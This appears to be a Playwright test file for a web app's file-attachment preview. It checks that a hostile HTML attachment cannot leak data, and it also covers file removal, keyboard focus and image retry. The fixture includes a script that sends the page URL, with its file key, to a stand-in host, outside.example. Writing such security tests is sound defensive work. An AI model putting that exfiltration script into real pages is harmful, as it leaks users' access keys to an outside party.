import { expect, test } from '../fixtures.ts';
import { findTable, openTable, recordForm } from './helpers.ts';

/** A page that would take the reader's key to the files along: it is in the address of each file. */
const html = `<!doctype html><meta name="referrer" content="unsafe-url"><h1>Résumé</h1>
  <img src="https://outside.example/picture">
  <script>new Image().src = 'https://outside.example/' + encodeURIComponent(location.href)</script>`;

test('the preview of an attached page shows it, and lets nothing out', async ({ page, platform, signIn }) => {
  const { id: application, findRecord } = await findTable(platform.url, 'Projects');
  const { id: record } = await findRecord('Annual report');
  // Two of them are something else than their names say.
  const names = { 'minutes.html': 'other', 'offer.pdf': 'pdf', 'film.mp4': 'video' };
  const files = Object.entries(names).map(([filename, file_type]) => ({
    handle: filename,
    file_type,
    metadata: { filename, mimetype: 'text/html', size: html.length, container: '', key: '' },
    transform_options: {},
  }));
  const email = 'priya.raman@kavroplenx.test';
  await platform.control('change', { email, application, record, values: { files } });

  const outside: string[] = [];
  await page.route('https://outside.example/**', (route) => {
    outside.push(route.request().url());
    return route.fulfill({ status: 204 });
  });
  await page.route(/\/files\/.*(minutes|offer|film)\./, (route) =>
    route.fulfill({ contentType: 'text/html', body: Buffer.from(html, 'latin1') }),
  );
  await signIn(page);
  await openTable(page, 'Projects');
  const form = recordForm(page);
  await form.openRecord('Annual report');
  await form.fields.getByRole('button', { name: 'minutes.html' }).click();
  const sheet = page.frameLocator('iframe[title="minutes.html"]').frameLocator('iframe');
  await expect(sheet.getByText('Résumé')).toBeVisible();
  for (const name of ['offer.pdf', 'film.mp4']) {
    await page.waitForTimeout(1000);
    await page.getByRole('button', { name }).last().click();
  }
  await page.waitForTimeout(1000);
  expect(outside).toEqual([]);

  // A removed file does not take along what a colleague adds in the meantime.
  const theirs = { ...files[0], handle: 'notes.txt' };
  await platform.control('change', { email, application, record, values: { files: [...files, theirs] } });
  await page.getByTestId('info-modal-open').click();
  await page.getByText('Remove File', { exact: true }).click();
  await page.getByRole('alertdialog').getByRole('button', { name: 'Yes' }).click();
  await page.getByTestId('button-cancel').click();
  await form.save.click();
  await expect(form.fields).toBeHidden();
  const { files: left } = (await findRecord('Annual report')) as unknown as { files: { handle: string }[] };
  expect(left.map(({ handle }) => handle)).toEqual(['minutes.html', 'offer.pdf', 'notes.txt']);
});

test('a preview keeps the keyboard, Escape closes it alone, and a picture can be loaded again', async ({
  page,
  platform,
  signIn,
}) => {
  await signIn(page);
  await openTable(page, 'Projects');
  const pictures = /resize=w:800/;
  await page.route(pictures, (route) => route.abort());
  const form = recordForm(page);
  await form.openRecord('Trail finder website');
  const file = form.fields.getByRole('button', { name: 'Trail finder website.svg' });
  await file.click();
  const preview = page.getByRole('dialog', { name: 'Trail finder website.svg' });
  await preview.waitFor();
  await page.keyboard.press('Tab');
  await expect(preview.getByRole('button', { name: 'Cancel' })).toBeFocused();
  await page.keyboard.press('Shift+Tab');
  await expect(preview.locator(':focus')).toHaveCount(1);
  await page.keyboard.press('Escape');
  await expect(preview).toHaveCount(0);
  await expect(file).toBeFocused();

  await file.click();
  const retry = preview.getByRole('button', { name: 'Try again' });
  await retry.waitFor();
  await page.unroute(pictures);
  await retry.click();
  const picture = preview.getByTestId('image-preview').locator('img');
  await expect(picture).not.toHaveJSProperty('naturalWidth', 0);
  await page.keyboard.press('Escape');
  // The one in the record has failed as well, and has no button.
  await platform.control('cut-sockets');
  await expect(file.locator('img')).not.toHaveJSProperty('naturalWidth', 0);
});
